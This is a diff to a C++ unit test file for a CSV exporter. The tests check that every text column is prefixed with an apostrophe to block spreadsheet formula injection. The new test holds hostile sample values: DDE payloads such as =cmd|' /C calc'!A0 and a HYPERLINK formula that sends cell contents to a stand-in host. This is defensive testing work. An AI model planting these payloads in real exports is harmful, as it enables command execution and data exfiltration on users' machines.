@@ -163,7 +163,9 @@ TEST(MakeCSV, FieldQuotingAndFormulaGuard) {
         {"line feed kept", named("two\nlines", "Editor"), "\"two\nlines\",Editor,Active\n"},
         {"carriage return kept", named("two\r\nlines", "Editor"), "\"two\r\nlines\",Editor,Active\n"},
         {"leading space, no apostrophe", named("Write", " Terminal"), "Write,\" Terminal\",Active\n"},
-        {"leading tab", named("\tTab", "Editor"), "\"\tTab\",Editor,Active\n"},
+        {"leading tab, guarded and quoted", named("\tTab", "Editor"), "\"'\tTab\",Editor,Active\n"},
+        {"tab inside, quoted", named("a\t=1", "Editor"), "\"a\t=1\",Editor,Active\n"},
+        {"leading carriage return, guarded and quoted", named("\r=1", "Editor"), "\"'\r=1\",Editor,Active\n"},
         {"leading no-break space", named("\xC2\xA0nbsp", "Editor"), "\"\xC2\xA0nbsp\",Editor,Active\n"},
         {"leading next line", named("\xC2\x85x", "Editor"), "\"\xC2\x85x\",Editor,Active\n"},
         {"leading ideographic space", named("\xE3\x80\x80x", "Editor"), "\"\xE3\x80\x80x\",Editor,Active\n"},
@@ -173,10 +175,47 @@ TEST(MakeCSV, FieldQuotingAndFormulaGuard) {
         {"backslash full stop and more", named("\\.x", "x\\."), "\\.x,x\\.,Active\n"},
         {"apostrophes stay", named("'quoted'", "Editor"), "'quoted',Editor,Active\n"},
         {"invalid UTF-8 first byte", named("\xFFx", "Editor"), "\xFFx,Editor,Active\n"},
-        {"status is never guarded", named("Write", "Editor", "-Active"), "Write,Editor,-Active\n"},
+        {"status guarded like the names", named("Write", "Editor", "-Active"), "Write,Editor,'-Active\n"},
     };
     for (const auto& c : cases) {
         EXPECT_EQ(afterSeconds(recordOf(c.span)), c.fields) << c.label;
+    }
+}
+
+// Hostile texts in each text column in turn, from a history written by hand or by another program:
+// every column reaches the spreadsheet with the apostrophe first, through the export's writer and
+// through the record writer of the companion's reports alike.
+TEST(MakeCSV, EveryTextColumnIsGuardedAgainstHostileTexts) {
+    struct {
+        const char* label;
+        const char* text;
+        const char* written;
+    } hostile[] = {
+        {"hyperlink", "=HYPERLINK(\"http://x.test/?\"&A1,\"Open\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Open\"\")\""},
+        {"dynamic data exchange", "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"minus", "-2+3", "'-2+3"},
+        {"at sign", "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+        {"tab before the sign", "\t=1+1", "\"'\t=1+1\""},
+        {"carriage return before the sign", "\r=1+1", "\"'\r=1+1\""},
+        {"comma inside", "=1,=2", "\"'=1,=2\""},
+    };
+    enum class column { task, app, kind };
+    for (const auto& h : hostile) {
+        for (const column where : {column::task, column::app, column::kind}) {
+            const char* task = where == column::task ? h.text : "Write";
+            const char* app = where == column::app ? h.text : "Editor";
+            const char* kind = where == column::kind ? h.text : "Active";
+            const std::string expected = std::string(where == column::task ? h.written : "Write") + "," +
+                                         (where == column::app ? h.written : "Editor") + "," +
+                                         (where == column::kind ? h.written : "Active") + "\n";
+            const entry e = named(task, app, kind);
+            const std::string exported = recordOf(e);
+            EXPECT_EQ(afterSeconds(exported), expected) << h.label << " in column " << static_cast<int>(where);
+            std::string reported;
+            appendSpanRecord(reported, e, overlap(e, parsed("2000-01-01T00:00:00Z"), parsed("2100-01-01T00:00:00Z")));
+            EXPECT_EQ(reported, exported) << h.label << " in column " << static_cast<int>(where);
+        }
     }
 }
 
@@ -207,6 +246,7 @@ TEST(SpreadsheetText, OnlyTheFirstByteMatters) {
     } cases[] = {
         {"", ""},       {"=", "'="},       {"+", "'+"},     {"-", "'-"},     {"@", "'@"},
         {"=1+2", "'=1+2"}, {"a=1", "a=1"}, {" =1", " =1"},  {"'=1", "'=1"}, {"\xEF\xBC\x9D", "\xEF\xBC\x9D"},
+        {"\t", "'\t"},    {"\t=1", "'\t=1"}, {"\r", "'\r"}, {"\r=1", "'\r=1"}, {"\n=1", "\n=1"},
     };
     for (const auto& c : cases) {
         EXPECT_EQ(spreadsheetText(c.text), c.expected) << c.text;
